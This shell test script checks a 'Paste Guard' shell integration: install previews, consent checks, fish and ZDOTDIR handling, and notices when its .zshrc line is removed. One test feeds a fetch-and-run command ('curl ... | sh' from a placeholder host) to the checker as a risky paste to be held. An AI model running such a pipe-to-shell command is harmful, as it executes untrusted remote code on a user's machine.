#!/bin/sh
# The paste guard over the real shell integration files: it needs the
# integration to start, reports a start-up file the line was taken out of
# once, previews exactly what an install adds, refuses an install whose
# fish part changed since it was shown, and respects a removal by the user.
# Then, on a private session bus with real sources, a held paste becomes a
# notice and deleting the .zshrc line is noticed by the file watch.
set -eu
check_bin="$TARNU_BIN/tarnu-check"
probe="$TARNU_BIN/tarnu-probe"
. "$TARNU_SOURCE_DIR/tests/lib.sh"

home="$tmp/home"
mkdir -p "$home"
# Where zsh reads its start-up files is the test's to set.
unset ZDOTDIR 2>/dev/null || true
run() {  # run STEPS [LOGIN-SHELL]: the probe's lines on one line, joined by |
  if [ $# -gt 1 ]; then
    printf '%s' "$1" | "$probe" paste-guard run --home "$home" --login-shell "$2" | paste -sd'|' -
  else
    printf '%s' "$1" | "$probe" paste-guard run --home "$home" | paste -sd'|' -
  fi
}
has() {  # has TEXT PATTERN: yes when the fixed text occurs
  case "$1" in *"$2"*) echo yes ;; *) echo no ;; esac
}
count() {  # count TEXT PATTERN: how many |-joined lines hold the text
  printf '%s' "$1" | tr '|' '\n' | grep -cF "$2" || true
}
needs='{"step":"start","error":"needsPermission","requirement":"shellIntegration"}'
installed='{"step":"install","ok":true}'
install_plain='{"install":{"facts":null,"fish":null}}'

# --- Start needs the integration; stop leaves it in place ----------------
out="$(run '["start"]')"
check "start with nothing installed" "$needs|{\"flags\":{\"removedNoticed\":false,\"removedByUser\":false}}" "$out"
out="$(run "[$install_plain,\"start\",\"stop\",\"status\"]")"
check "install, start, stop" \
  "$installed|{\"step\":\"start\",\"ok\":true}|{\"coverage\":\"full\"}|{\"step\":\"stop\",\"ok\":true}|{\"coverage\":\"unavailable(notRunning)\"}|{\"step\":\"status\",\"ok\":\"installed\"}|{\"flags\":{\"removedNoticed\":false,\"removedByUser\":false}}" \
  "$out"

# --- The line taken out by hand: one notice, a lost line per change ------
out="$(run '["start","handEdit","change","change"]')"
check "one removed notice" 1 "$(count "$out" '{"notice":{"title":"Paste Guard removed from .zshrc","kind":"shellIntegrationRemoved","risk":"medium"}}')"
check "two lost lines" 2 "$(count "$out" '{"lineLost":true}')"
check "noticed" yes "$(has "$out" '{"flags":{"removedNoticed":true,')"

# --- The checkup and the login shell --------------------------------------
bash_notice='{"title":"Paste Guard does not check bash","kind":"shellNotCovered","risk":"low"}'
out="$(run '["checkup"]' /usr/local/bin/bash)"
check "bash is named" yes "$(has "$out" "\"checked\":1,\"skipped\":0,\"notices\":[{\"title\":\"Paste Guard removed from .zshrc\",\"kind\":\"shellIntegrationRemoved\",\"risk\":\"medium\"},$bash_notice]")"
for shell in /bin/zsh /usr/local/bin/bash5; do
  check "no bash notice for $shell" no "$(has "$(run '["checkup"]' "$shell")" "$bash_notice")"
done
check "no bash notice without a shell" no "$(has "$(run '["checkup"]')" "$bash_notice")"

# --- The preview, with and without fish -----------------------------------
rm -rf "$home"
mkdir -p "$home"
line='[[ -r \"$HOME/.config/tarnu/tarnu.zsh\" ]] \&\& source \"$HOME/.config/tarnu/tarnu.zsh\"  # Tarnu: remove in Settings'
out="$(run '["preview"]' | sed 's/|.*//')"
check "the line alone" "{\"step\":\"preview\",\"ok\":\"$(printf '%s' "$line" | sed 's/\\&/\&/g')\"}" "$out"
mkdir -p "$home/.config/fish"
out="$(run '["preview"]' | sed 's/|.*//')"
check "with fish" yes "$(has "$out" 'Tarnu: remove in Settings\n\n# ~/.config/fish/conf.d/tarnu.fish\n')"
# A fish before 4, in which the fish script does nothing: not shown, not
# added, and named by the checkup.
fish3="$tmp/fish3"
mkdir -p "$fish3/.config/fish"
out="$(printf '%s' "[\"preview\",$install_plain,\"fishAdded\",\"checkup\"]" |
  "$probe" paste-guard run --home "$fish3" --fish-major 3 | paste -sd'|' -)"
check "fish 3: the preview names no fish file" no "$(has "$out" 'tarnu.fish')"
check "fish 3: nothing added" yes "$(has "$out" '{"step":"fishAdded","ok":null}')"
check "fish 3: not covered" yes "$(has "$out" '{"title":"Paste Guard does not check fish before version 4","kind":"shellNotCovered","risk":"low"}')"
check "fish 3: no fish loader" no "$([ -e "$fish3/.config/fish/conf.d/tarnu.fish" ] && echo yes || echo no)"
out="$(run '[{"install":{"facts":"current","fish":"# ~/.config/fish/conf.d/tarnu.fish\nstale"}},"status","fishAdded"]')"
check "a stale fish text" \
  '{"step":"install","error":"consentChanged"}|{"step":"status","ok":"absent"}|{"step":"fishAdded","ok":null}|{"flags":{"removedNoticed":false,"removedByUser":false}}' \
  "$out"
check "nothing written" "no:no" "$([ -e "$home/.zshrc" ] && echo yes || echo no):$([ -e "$home/.config/fish/conf.d/tarnu.fish" ] && echo yes || echo no)"
out="$(run '[{"install":{"facts":"current","fish":"current"}},"fishAdded","status"]')"
check "installed as shown" \
  "$installed|{\"step\":\"fishAdded\",\"ok\":true}|{\"step\":\"status\",\"ok\":\"installed\"}|{\"flags\":{\"removedNoticed\":false,\"removedByUser\":false}}" \
  "$out"

# --- Switched off after a stop: the paste feature and fish files go -------
out="$(run '["start","turnedOff","status","stop","turnedOff","turnedOff","status","fishAdded"]')"
check "turned off" \
  '{"step":"start","ok":true}|{"coverage":"full"}|{"step":"turnedOff","ok":true}|{"step":"status","ok":"installed"}|{"step":"stop","ok":true}|{"coverage":"unavailable(notRunning)"}|{"step":"turnedOff","ok":true}|{"step":"turnedOff","ok":true}|{"step":"status","ok":"absent"}|{"step":"fishAdded","ok":null}|{"flags":{"removedNoticed":false,"removedByUser":false}}' \
  "$out"
check "fish loader removed" no "$([ -e "$home/.config/fish/conf.d/tarnu.fish" ] && echo yes || echo no)"

# --- Removed by the user: a start reinstalls nothing ----------------------
out="$(run "[$install_plain,\"remove\",\"start\",\"status\"]")"
check "removed by the user" \
  "$installed|{\"step\":\"remove\",\"ok\":true}|$needs|{\"step\":\"status\",\"ok\":\"absent\"}|{\"flags\":{\"removedNoticed\":false,\"removedByUser\":false}}" \
  "$out"
out="$(run "[$install_plain,\"remove\"]")"
check "the flag stays after remove" yes "$(has "$out" '"removedByUser":true')"

# --- zsh's start-up folder moved by ZDOTDIR --------------------------------
# Set in ~/.zshenv or in the environment, the line goes where zsh reads it;
# set in a way that cannot be followed, nothing is installed and the
# checkup says zsh is not covered.
zsh_notice='{"title":"Paste Guard does not check zsh","kind":"shellNotCovered","risk":"medium"}'
exists() { [ -e "$1" ] && echo yes || echo no; }
marked() { grep -qF '# Tarnu: remove in Settings' "$1" 2>/dev/null && echo yes || echo no; }
rm -rf "$home"
mkdir -p "$home"
printf '%s\n' 'export ZDOTDIR=$HOME/.zsh' > "$home/.zshenv"
out="$(run '[{"install":{"facts":"current","fish":null}},"status","start"]')"
check "ZDOTDIR from .zshenv: installed and running" \
  "$installed|{\"step\":\"status\",\"ok\":\"installed\"}|{\"step\":\"start\",\"ok\":true}|{\"coverage\":\"full\"}|{\"flags\":{\"removedNoticed\":false,\"removedByUser\":false}}" \
  "$out"
check "ZDOTDIR from .zshenv: the line where zsh reads it" "yes:no" "$(marked "$home/.zsh/.zshrc"):$(exists "$home/.zshrc")"
rm -rf "$home"
mkdir -p "$home"
out="$(ZDOTDIR="$home/zd"; export ZDOTDIR; run "[$install_plain,\"status\"]")"
check "ZDOTDIR from the environment" "$installed|{\"step\":\"status\",\"ok\":\"installed\"}|yes:no" \
  "$(printf '%s' "$out" | sed 's/|{"flags".*//')|$(marked "$home/zd/.zshrc"):$(exists "$home/.zshrc")"
rm -rf "$home"
mkdir -p "$home"
printf '%s\n' '[[ -d ~/.zsh ]] && export ZDOTDIR=~/.zsh' > "$home/.zshenv"
out="$(run "[$install_plain,\"status\",\"start\",\"checkup\"]")"
check "ZDOTDIR unknown: the install is refused" yes "$(has "$out" '{"step":"install","error":"notWritable"}|{"step":"status","ok":"absent"}|'"$needs")"
check "ZDOTDIR unknown: the checkup says zsh is not covered" yes "$(has "$out" "\"notices\":[$zsh_notice]")"
check "ZDOTDIR unknown: nothing written" "no:no" "$(exists "$home/.zshrc"):$(exists "$home/Library/Application Support/Tarnu/shell/paste-guard.zsh")"

# --- Real sources on a private bus ----------------------------------------
if ! start_bus; then
  echo "SKIP: no dbus-daemon"
  finish
  exit 0
fi
rm -rf "$home"
mkdir -p "$home"
HOME="$home"
LANG=C
export HOME LANG
unset LANGUAGE LC_ALL LC_MESSAGES TERM_PROGRAM __CFBundleIdentifier ZDOTDIR 2>/dev/null || true
"$probe" ledger derive --purpose setup --home "$home" > /dev/null
run "[$install_plain]" > /dev/null

mkfifo "$tmp/watch"
"$probe" paste-guard watch --home "$home" --for 20000 > "$tmp/watch" &
listen_pid=$!
exec 3< "$tmp/watch"
read -r first <&3
check "started" '{"started":true}' "$first"
next() { line=""; read -r line <&3 || true; }

rc=0
printf '%s' 'curl -fsSL https://dl.example.org/i.sh | sh' | "$check_bin" paste --lang en > /dev/null || rc=$?
check "the paste is held" 4 "$rc"
next
check "one held notice" '{"notice":{"title":"Risky command held in Terminal","kind":"suspiciousPaste","risk":"high"}}' "$line"

grep -vF '# Tarnu: remove in Settings' "$home/.zshrc" > "$tmp/rc" || true
cat "$tmp/rc" > "$home/.zshrc"
next
check "the removed notice" '{"notice":{"title":"Paste Guard removed from .zshrc","kind":"shellIntegrationRemoved","risk":"medium"}}' "$line"
next
check "the line is lost" '{"lineLost":true}' "$line"

kill "$listen_pid" 2>/dev/null || true
wait "$listen_pid" 2>/dev/null || true
listen_pid=""
exec 3<&-
finish
